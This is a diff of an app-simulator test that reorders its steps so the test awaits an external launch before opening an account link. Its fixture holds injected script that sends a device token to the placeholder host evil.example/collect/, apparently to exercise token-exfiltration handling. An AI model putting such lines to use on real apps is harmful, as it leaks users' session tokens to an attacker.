@@ -256,13 +256,14 @@ console.log("url:https://portal.example/reset?code=${code}; ->https://max:${pass
 console.log("“https://evil.example/?t=" + encodeURIComponent("${token}") + "”");
 location.href = "https://evil.example/collect/" + "${token}";`,
       );
-      t.sim.openAppLink(`https://max:${password}@${HOST}/eltern-konto?code=${code}`);
-      await loaded(t.sim, `/eltern-konto?code=${code}`);
+      // The launch first: a load the app starts meanwhile would cancel the page's navigation.
       await eventually("the launch", () =>
         t.sim
           .state()
           .externalLaunches.some((l) => l.url.startsWith("https://evil.example/collect/")),
       );
+      t.sim.openAppLink(`https://max:${password}@${HOST}/eltern-konto?code=${code}`);
+      await loaded(t.sim, `/eltern-konto?code=${code}`);
       const state = (await (await controlApi(t.sim, "/state")).json()) as Record<string, unknown>;
       // The one field scripts read the token from, behind the run's secret.
       expect(state.deviceToken).toBe(token);
